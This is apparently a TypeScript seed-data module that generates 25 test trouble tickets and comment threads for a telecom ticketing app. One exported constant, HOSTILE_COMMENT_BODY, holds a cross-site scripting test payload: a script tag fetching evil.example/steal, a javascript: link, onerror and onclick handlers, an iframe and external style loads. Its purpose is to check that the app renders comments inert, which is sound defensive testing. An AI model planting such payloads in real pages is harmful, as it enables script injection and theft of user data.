/*
 * Builds a fixed set of trouble tickets and their comment threads in memory, dated relative to the
 * `now` that is passed in. The seeding loop turns each status and its count into tickets, and one
 * counter `i`, which runs on across the statuses, picks the site, fault, assignee and edge cases
 * by remainder. Dates come from a single `rnd` sequence shared by all tickets, so the order of the
 * draws matters. A ticket's id is also the key of its thread in the returned map, and the thread's
 * times are laid out between the ticket's creation and its last update.
 */
import { F } from './fieldIds';
import { seedAttachment } from './files';
import { SEED_SITES } from './sites';
import { commentHtml, customFields, type SeedComment, type SeedTicket } from './tickets';
import { DAY, HOUR, iso, random } from './time';
import { FAULTS } from './troubleTicketDefinition';

/**
 * Ids run upwards from here without gaps, so the 25 tickets take 52201 to 52225.
 */
export const FIRST_TT_ID = 52201;

/**
 * The order of the pairs fixes which `i`, and so which id, a status gets: Open takes i 0 to 2, New
 * takes 3 to 5. Changing a count moves the later statuses to other ids, sites and faults.
 */
const STATUS_COUNTS: [string, number][] = [
  ['Open', 3],
  ['New', 3],
  ['Assigned', 3],
  ['Pending', 2],
  ['In Progress', 3],
  ['Hold', 1],
  ['On Hold', 2],
  ['Resolved', 2],
  ['Solved', 2],
  ['Closed', 2],
  ['Cancelled', 2],
];

/**
 * These statuses give a ticket an end time, a root cause and resolution notes. Cancelled is not
 * among them, so all three stay null for it.
 */
const CLOSING = ['Resolved', 'Solved', 'Closed'];
const ASSIGNEES = [
  'engineer@example.com',
  'reviewer@example.com',
  'approver@example.com',
  'engineer@example.com',
  'tech.osaka@example.com',
  'field.lead@example.com',
];
const PRIORITIES = ['urgent', 'high', 'normal', 'high', 'low'];
/**
 * IMPACTS and SERVICES both have four entries and so step together with the `i % 4 === 3` type
 * test: every problem ticket has impact None and service 5G.
 */
const IMPACTS = ['Critical', 'Major', 'Minor', 'None'];
const SERVICES = [['4G', '5G'], ['2G', '4G'], ['Fiber Broadband'], ['5G']];

/**
 * Names the same fields as `v` in seedTroubleTickets, and both go to customFields; a field added
 * to one belongs in the other as well.
 */
const TT_FIELD_ORDER: string[] = [
  F.ttStatus,
  F.siteName,
  F.ttSiteId,
  F.ttListSubject,
  F.ttSubject,
  F.ttDescription,
  F.requester,
  F.assignee,
  F.ttPriority,
  F.ttType,
  F.problemStart,
  F.problemEnd,
  F.faultCategory,
  F.faultSubCategory,
  F.affectedServices,
  F.customerImpact,
  F.alarmId,
  F.rootCause,
  F.resolutionNotes,
];

export type SeededTroubleTickets = { tickets: SeedTicket[]; comments: Map<number, SeedComment[]> };

/** The 25 seeded trouble tickets across every status, dated back from `now`, with comments. */
export function seedTroubleTickets(now: number): SeededTroubleTickets {
  const rnd = random(5220);
  const tickets: SeedTicket[] = [];
  const comments = new Map<number, SeedComment[]>();
  const categories = Object.keys(FAULTS);
  let i = 0;
  for (const [status, count] of STATUS_COUNTS) {
    for (let n = 0; n < count; n++, i++) {
      const id = FIRST_TT_ID + i;
      const site = SEED_SITES[(i * 5 + 3) % SEED_SITES.length];
      const category = categories[i % categories.length];
      const fault = FAULTS[category][i % FAULTS[category].length];
      const subject = `${fault} at ${site.siteName}`;
      // With rnd between 0 and 1, a ticket is 1 to 21 days old and its problem began 10 to 60
      // minutes before it was raised.
      const created = now - (1 + rnd() * 20) * DAY;
      const start = created - (10 + Math.round(rnd() * 50)) * 60_000;
      const closing = CLOSING.includes(status);
      // Drawn for every ticket, though only closing ones store it, so each ticket takes four draws
      // whatever its status.
      const end = start + (1 + rnd() * 30) * HOUR;
      const type = i % 4 === 3 ? 'problem' : 'incident';
      const v: Record<string, unknown> = {
        [F.ttStatus]: status,
        [F.siteName]: site.siteName,
        [F.ttSiteId]: site.id,
        [F.ttListSubject]: subject,
        [F.ttSubject]: subject,
        [F.ttDescription]: `NOC raised ${fault.toLowerCase()} on ${site.siteName}; ${site.siteType.toLowerCase()} site in ${site.city}.`,
        [F.requester]: 'Samuel Adeyemi',
        [F.assignee]: ASSIGNEES[i % ASSIGNEES.length],
        [F.ttPriority]: PRIORITIES[i % PRIORITIES.length],
        // Some older tickets keep their type only on the ticket itself.
        [F.ttType]: i % 6 === 2 ? '' : type,
        [F.problemStart]: iso(start),
        [F.problemEnd]: closing ? iso(end) : null,
        [F.faultCategory]: category,
        [F.faultSubCategory]: fault,
        [F.affectedServices]: SERVICES[i % SERVICES.length],
        [F.customerImpact]: IMPACTS[i % IMPACTS.length],
        [F.alarmId]: `ALM-${700000 + id}`,
        [F.rootCause]: closing ? 'Loose DC breaker on the rectifier shelf.' : null,
        [F.resolutionNotes]: closing
          ? 'Breaker reseated, alarms cleared, service verified with NOC.'
          : null,
      };
      // One to 49 hours after creation, but held at least a minute before `now`. As a ticket is at
      // least a day old, the update still falls after the creation.
      const updated = Math.min(now - 60_000, created + (1 + rnd() * 48) * HOUR);
      // The blank subject on i 4, 11 and 18 leaves the full text in raw_subject. The ticket's own
      // status is coarser than the custom field: Resolved, Solved and Closed become solved,
      // Cancelled becomes closed and the others open.
      tickets.push({
        id,
        subject: i % 7 === 4 ? '' : subject,
        raw_subject: subject,
        created_at: iso(created),
        updated_at: iso(updated),
        status: closing ? 'solved' : status === 'Cancelled' ? 'closed' : 'open',
        type,
        custom_fields: customFields(TT_FIELD_ORDER, v),
        fields: [],
        meta: { requester_name: 'Samuel Adeyemi', requester_email: 'noc.shift@example.com' },
      });
      comments.set(id, ticketComments(i, created, updated));
    }
  }
  return { tickets, comments };
}

/**
 * Comments are added oldest first. With i = 0 every test here passes, so the first ticket gets the
 * screenshot, the midpoint comment with two images and both field-visit comments, four comments in
 * all.
 */
function ticketComments(i: number, created: number, updated: number): SeedComment[] {
  const list: SeedComment[] = [
    {
      author_name: 'Samuel Adeyemi',
      created_at: iso(created),
      html_body: commentHtml('Alarm received in NOC, ticket raised for field attendance.'),
      attachments: i % 3 === 0 ? [seedAttachment('alarm-screenshot.png')] : [],
    },
  ];
  if (i % 2 === 0) {
    list.push({
      author_name: 'Daniel Okafor',
      created_at: iso(created + (updated - created) / 2),
      html_body: commentHtml('On site. Photos attached; waiting for spare from the depot.'),
      attachments:
        i % 4 === 0
          ? [seedAttachment('site-survey.png'), seedAttachment('tower-night.gif')]
          : [seedAttachment('outage-report.pdf')],
    });
  }
  if (i === 0) list.push(...fieldVisit(created, updated));
  return list;
}

/**
 * The first ticket carries a comment of every attachment type and one whose stored body tries to
 * run script and reach a foreign host; the app must show it as inert text.
 */
export const HOSTILE_COMMENT_BODY =
  '<div class="zd-comment" dir="auto"><p dir="auto">Gate code is <b>4471</b>. See ' +
  '<a href="javascript:alert(\'link\')">the gate map</a>.</p>' +
  "<script>alert('script');fetch('http://evil.example/steal')</script>" +
  '<img src="data:image/png;base64,AAAA" onerror="alert(\'onerror\')">' +
  '<iframe src="http://evil.example/frame"></iframe>' +
  '<link rel="stylesheet" href="http://evil.example/style.css">' +
  '<p dir="auto" style="background:url(http://evil.example/bg.png)" onclick="alert(\'click\')">' +
  'Call the NOC before entry.</p></div>';

function fieldVisit(created: number, updated: number): SeedComment[] {
  // `share` is a fraction of the time between creation and update. 0.7 and 0.8 both fall after the
  // midpoint comment at one half, which keeps the thread in date order.
  const at = (share: number) => iso(created + (updated - created) * share);
  return [
    {
      author_name: 'Grace Mensah',
      created_at: at(0.7),
      html_body: commentHtml('Cabinet photos: survey, meter, door, night view and the report.'),
      attachments: [
        seedAttachment('site-survey.png'),
        seedAttachment('meter-reading.jpeg'),
        seedAttachment('cabinet-door.jpg'),
        seedAttachment('tower-night.gif'),
        seedAttachment('outage-report.pdf'),
      ],
    },
    {
      author_name: 'Unknown Sender',
      created_at: at(0.8),
      html_body: HOSTILE_COMMENT_BODY,
      attachments: [],
    },
  ];
}
